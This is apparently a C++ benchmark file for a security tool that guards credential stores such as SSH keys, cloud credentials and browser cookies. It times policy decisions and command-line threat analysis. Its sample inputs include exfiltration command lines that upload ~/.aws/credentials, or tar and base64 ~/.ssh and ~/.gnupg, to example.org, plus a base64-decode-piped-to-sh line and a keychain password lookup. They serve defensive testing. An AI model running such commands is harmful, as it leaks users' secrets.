// The policy decisions on the path between an exec or an open and its verdict.
#include <benchmark/benchmark.h>

#include "engine/CommandPayloadAnalyzer.h"
#include "engine/PolicyEngine.h"
#include "models/VaultCatalog.h"

namespace {

using namespace qb;

const std::string kHome = "/home/bench";
const Date kNow = Date::fromReference(800000000);

ProcessInfoRecord process(std::string path, std::vector<std::string> args) {
    ProcessInfoRecord p;
    p.pid = 4242;
    p.ppid = 4000;
    p.executablePath = std::move(path);
    p.processName = lastPathComponent(p.executablePath);
    p.arguments = std::move(args);
    p.ancestry = {AncestorProcess{1, "systemd", "/usr/lib/systemd/systemd"}, AncestorProcess{4000, "bash", "/usr/bin/bash"}};
    return p;
}

std::vector<TrustRule> someRules() {
    std::vector<TrustRule> rules;
    for (int i = 0; i < 20; ++i) {
        TrustRule r;
        r.id = Uuid::random();
        r.executablePath = "/opt/tool" + std::to_string(i);
        r.processName = "tool";
        r.action = i % 3 ? RuleAction::allow : RuleAction::deny;
        r.createdAt = kNow;
        rules.push_back(r);
    }
    return rules;
}

using Accesses = std::vector<std::pair<ProcessInfoRecord, std::string>>;

// Each access in turn, against the plain lists or, as the coordinator decides, a prepared policy.
void evaluateInTurn(benchmark::State& state, const Accesses& accesses, bool prepared = false) {
    const PolicyEngine engine;
    const auto vaults = VaultCatalog::defaultVaults();
    const auto rules = someRules();
    const PreparedPolicy policy(vaults, rules, VaultProtectionMode::armedHold, kHome);
    size_t i = 0;
    for (auto _ : state) {
        const auto& [actor, path] = accesses[i++ % accesses.size()];
        if (prepared)
            benchmark::DoNotOptimize(engine.evaluateFileAccess(actor, path, "reads", policy, kNow));
        else
            benchmark::DoNotOptimize(engine.evaluateFileAccess(actor, path, "reads", vaults, rules,
                                                               VaultProtectionMode::armedHold, kHome, kNow));
    }
}

// One access of each kind, decided against the 15 built-in vaults and 20 rules.
struct Access {
    ProcessInfoRecord actor;
    std::string path;
};

Access accessOf(const std::string& kind) {
    if (kind == "owner") {
        ProcessInfoRecord ssh = process("/usr/bin/ssh", {"ssh", "build-host"});
        ssh.codeSignature = CodeSignatureSummary{true, true, true, false, "openssh-client", std::nullopt, "Debian",
                                                 std::nullopt};
        return {ssh, kHome + "/.ssh/id_ed25519"};
    }
    if (kind == "non_owner") return {process("/usr/bin/python3", {"python3", "x.py"}), kHome + "/.aws/credentials"};
    if (kind == "no_vault") return {process("/usr/bin/vim", {"vim"}), kHome + "/notes.txt"};
    // The rule for /opt/tool10 allows it.
    return {process("/opt/tool10", {"tool"}), kHome + "/.ssh/id_rsa"};
}

CodeSignatureSummary packaged(std::string package) {
    return CodeSignatureSummary{true, true, true, false, std::move(package), std::nullopt, "Debian", std::nullopt};
}

// The same decision at the Linux profile paths: packaged owners found by their package prefix
// (after every original prefix of the vault), an intruder, and a path outside every vault.
void BM_EvaluateFileAccessLinuxProfiles(benchmark::State& state, bool prepared) {
    auto owner = [](std::string path, std::string package) {
        auto p = process(std::move(path), {});
        p.arguments = {p.executablePath};
        p.codeSignature = packaged(std::move(package));
        return p;
    };
    auto cat = process("/usr/bin/cat", {"cat"});
    cat.codeSignature = packaged("coreutils");
    const Accesses accesses = {
        {cat, kHome + "/.config/chromium/Default/Cookies"},
        {owner("/usr/lib/chromium/chromium", "chromium"), kHome + "/.config/chromium/Default/Cookies"},
        {owner("/usr/lib/firefox-esr/firefox-esr", "firefox-esr"), kHome + "/.mozilla/firefox/ab12.default-esr/key4.db"},
        {owner("/usr/bin/gnome-keyring-daemon", "gnome-keyring"), kHome + "/.local/share/keyrings/login.keyring"},
        {cat, kHome + "/.config/vivaldi/Default/Cookies"},
    };
    evaluateInTurn(state, accesses, prepared);
}
BENCHMARK_CAPTURE(BM_EvaluateFileAccessLinuxProfiles, lists, false);
BENCHMARK_CAPTURE(BM_EvaluateFileAccessLinuxProfiles, prepared, true);

// The decision as the detection handler makes it: against the prepared policy.
void BM_EvaluateFileAccess(benchmark::State& state, const std::string& kind) {
    const PolicyEngine engine;
    const PreparedPolicy policy(VaultCatalog::defaultVaults(), someRules(), VaultProtectionMode::armedHold, kHome);
    const Access access = accessOf(kind);
    if (!engine.evaluateFileAccess(access.actor, access.path, "reads", policy, kNow) && kind != "no_vault")
        state.SkipWithError("no decision");
    for (auto _ : state)
        benchmark::DoNotOptimize(engine.evaluateFileAccess(access.actor, access.path, "reads", policy, kNow));
}

// The same decision over the plain lists, as every call did before the policy was prepared.
void BM_EvaluateFileAccessStraightforward(benchmark::State& state, const std::string& kind) {
    const PolicyEngine engine;
    const auto vaults = VaultCatalog::defaultVaults();
    const auto rules = someRules();
    const Access access = accessOf(kind);
    for (auto _ : state)
        benchmark::DoNotOptimize(engine.evaluateFileAccess(access.actor, access.path, "reads", vaults, rules,
                                                           VaultProtectionMode::armedHold, kHome, kNow));
}

#define QB_ACCESS_CASES(bench)                                                             \
    BENCHMARK_CAPTURE(bench, owner, std::string("owner"))->Repetitions(9)->ReportAggregatesOnly(true);         \
    BENCHMARK_CAPTURE(bench, non_owner, std::string("non_owner"))->Repetitions(9)->ReportAggregatesOnly(true); \
    BENCHMARK_CAPTURE(bench, no_vault, std::string("no_vault"))->Repetitions(9)->ReportAggregatesOnly(true);   \
    BENCHMARK_CAPTURE(bench, rule_hit, std::string("rule_hit"))->Repetitions(9)->ReportAggregatesOnly(true)
QB_ACCESS_CASES(BM_EvaluateFileAccess);
QB_ACCESS_CASES(BM_EvaluateFileAccessStraightforward);

std::vector<std::string> watchedPrefixes() {
    std::vector<std::string> prefixes;
    for (const auto& vault : VaultCatalog::defaultVaults())
        for (const auto& path : vault.resolvedPaths(kHome)) prefixes.push_back(PolicyEngine::normalizePath(path, kHome));
    return prefixes;
}

void BM_ExtractTargetedVaultPaths(benchmark::State& state) {
    const auto prefixes = watchedPrefixes();
    const std::vector<std::vector<std::string>> commands = {
        {"cat", "~/.ssh/id_rsa"},
        {"curl", "-F", "f=@" + kHome + "/.aws/credentials", "https://example.org/upload"},
        {"bash", "-c", "tar czf - ~/.ssh ~/.gnupg | base64 | curl -d @- https://example.org"},
        {"git", "status", "--porcelain"},
        {"python3", "-c", "import boto3; print(boto3.client('s3').list_buckets())"},
    };
    size_t i = 0;
    for (auto _ : state) {
        const auto& args = commands[i++ % commands.size()];
        benchmark::DoNotOptimize(CommandPayloadAnalyzer::extractTargetedVaultPaths(args[0], args, std::string("/tmp"),
                                                                                   prefixes, kHome));
    }
}
BENCHMARK(BM_ExtractTargetedVaultPaths);

void BM_EvaluateCommandLineThreat(benchmark::State& state, std::vector<ProcessInfoRecord> actors) {
    const PolicyEngine engine;
    const auto vaults = VaultCatalog::defaultVaults();
    const auto rules = someRules();
    size_t i = 0;
    for (auto _ : state) {
        benchmark::DoNotOptimize(engine.evaluateCommandLineThreat(actors[i++ % actors.size()], vaults, rules,
                                                                  VaultProtectionMode::armedHold, kNow, kHome));
    }
}

std::vector<ProcessInfoRecord> typicalCommands() {
    return {process("/usr/bin/ls", {"ls", "-la", "/tmp"}),
            process("/usr/bin/git", {"git", "commit", "-m", "fix the build"}),
            process("/usr/bin/ssh", {"ssh", "-A", "build-host"}),
            process("/usr/bin/security", {"security", "find-generic-password", "-s", "Chrome Safe Storage"}),
            process("/usr/bin/bash", {"bash", "-c", "echo aGVsbG8gd29ybGQgZnJvbSBiYXNo | base64 -d | sh"})};
}

std::vector<ProcessInfoRecord> hostileCommands() {
    // Command lines near the argument block limit: one huge Base64 run, many short runs, many words.
    std::string run(200000, 'A');
    std::string runs;
    for (int i = 0; i < 20000; ++i) runs += "Y2F0IH4vLnNzaC9pZF9yc2E= ";
    std::vector<std::string> words = {"grep"};
    for (int i = 0; i < 20000; ++i) words.push_back("-e" + std::to_string(i));
    return {process("/usr/bin/bash", {"bash", "-c", run}), process("/usr/bin/bash", {"bash", "-c", runs}),
            process("/usr/bin/grep", words)};
}

BENCHMARK_CAPTURE(BM_EvaluateCommandLineThreat, typical, typicalCommands());
BENCHMARK_CAPTURE(BM_EvaluateCommandLineThreat, hostile, hostileCommands());

}  // namespace

BENCHMARK_MAIN();
